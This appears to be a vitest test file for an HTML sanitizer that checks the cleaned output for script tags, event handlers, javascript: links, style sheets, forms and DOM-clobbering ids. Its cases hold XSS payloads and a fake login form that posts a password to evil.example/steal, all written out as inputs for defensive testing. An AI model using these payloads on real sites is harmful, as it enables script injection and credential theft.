/*
 * Checks what server markup looks like after cleaning, by comparing the whole output text. The
 * markup passes a pattern that cuts style sheets, then the purifier with its forbidden tags and
 * attributes and its hooks for ids, click handlers and buttons. Comparing all of the output also
 * shows what must stay, such as the text inside a removed form.
 */
import { describe, expect, it } from 'vitest'
import { KEPT_CLICK_HANDLERS } from '../../../contract/markup'
import { RESERVED_GLOBALS, cleanMarkup } from './markupCleaner'

describe('cleanMarkup', () => {
  // Click handlers are compared whole with the list, so a listed call followed by another
  // statement loses the attribute. Ids such as "location" go because the window already has a
  // property of that name.
  it.each([
    ['an image error handler', '<img src=x onerror=window.__x=1>', '<img src="x">'],
    ['a script', '<p>hi</p><script>window.__x=1</script>', '<p>hi</p>'],
    ['a script address', '<a href="javascript:window.__x=1">go</a>', '<a>go</a>'],
    ['a click handler not on the list', '<a href="#" onclick="window.__x=1">go</a>', '<a href="#">go</a>'],
    ['a listed handler with more after it', '<a onclick="triggerLink(event);window.__x=1">go</a>', '<a>go</a>'],
    ['an inline frame', '<iframe srcdoc="<script>1</script>"></iframe>', ''],
    [
      'a fake log-in form',
      '<form action="https://evil.example/steal" method="post"><p>Log in again</p>' +
        '<input name="user"><input type="password" name="password"><button>Log in</button></form>',
      '<p>Log in again</p><button type="button">Log in</button>',
    ],
    ['a style sheet and its rules', '<style>body{visibility:hidden}</style><p>hi</p>', '<p>hi</p>'],
    ['a style sheet left open', '<p>hi</p><STYLE media="all">p{display:none}', '<p>hi</p>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>hi</p>', '<p>hi</p>'],
    [
      'fields a page form would take, leaving their text',
      '<textarea>a</textarea><select><option>b</option></select><output name="o">c</output>',
      'abc',
    ],
    [
      'a button that would send a form of the page',
      '<button type="submit" form="login-form" formaction="https://evil.example/">Go</button>',
      '<button type="button">Go</button>',
    ],
    ['a name the window answers to', '<img src="x" name="LiveChatWidget"><a name="top">x</a>', '<img src="x"><a>x</a>'],
    ['the id of a window property', '<p id="location">x</p><p id="localStorage">y</p>', '<p>x</p><p>y</p>'],
  ])('takes out %s', (_case, html, kept) => {
    expect(cleanMarkup(html)).toBe(kept)
  })

  // The handlers come from the contract itself, so a call added there is tested here without a new
  // case.
  it.each(KEPT_CLICK_HANDLERS)('keeps the site call %j', (handler) => {
    const html = `<a href="/th/faq" onclick="${handler}">ดูรายการ</a>`
    expect(cleanMarkup(html)).toBe(html)
  })

  // The input is spelled as the serializer writes it: without the tbody, the parser would add one
  // and the texts would differ. The target attribute stays only because cleanMarkup adds it to the
  // allowed ones.
  it('keeps the markup the pages use', () => {
    const html =
      '<h2>Title</h2><p>A <b>bold</b> <i>word</i><br><a href="/th/promotions" target="_blank">link</a></p>' +
      '<ul><li>one</li></ul><table><tbody><tr><td style="color: red;">1</td></tr></tbody></table>'
    expect(cleanMarkup(html)).toBe(html)
  })

  // These ids begin with a letter and name nothing on the window. The buttons already carry
  // type="button", which the cleaner sets on each button it keeps.
  it('keeps the section ids a page jumps to, and its section headers as buttons', () => {
    const html =
      '<h3 id="cookie-parent">Cookies</h3><div id="cookie">text</div>' +
      '<div class="accordion-item" id="terms-item"><button type="button" class="accordion-header" id="terms">' +
      '<span>Terms</span></button><div class="accordion-panel terms terms-item">text</div></div>'
    expect(cleanMarkup(html)).toBe(html)
  })

  // The list is needed because these names may not be on the window yet when the markup is
  // cleaned.
  it.each(RESERVED_GLOBALS)('gives no element the id %s, which the site reads on the window', (id) => {
    expect(cleanMarkup(`<div id="${id}">x</div>`)).toBe('<div>x</div>')
  })

  // Only strings and numbers are taken as markup; null must not show as "null", nor an object as
  // "[object Object]".
  it.each([
    [null, ''],
    [undefined, ''],
    [{ html: '<b>x</b>' }, ''],
    [25, '25'],
  ])('gives %j as %j', (value, shown) => {
    expect(cleanMarkup(value)).toBe(shown)
  })
})
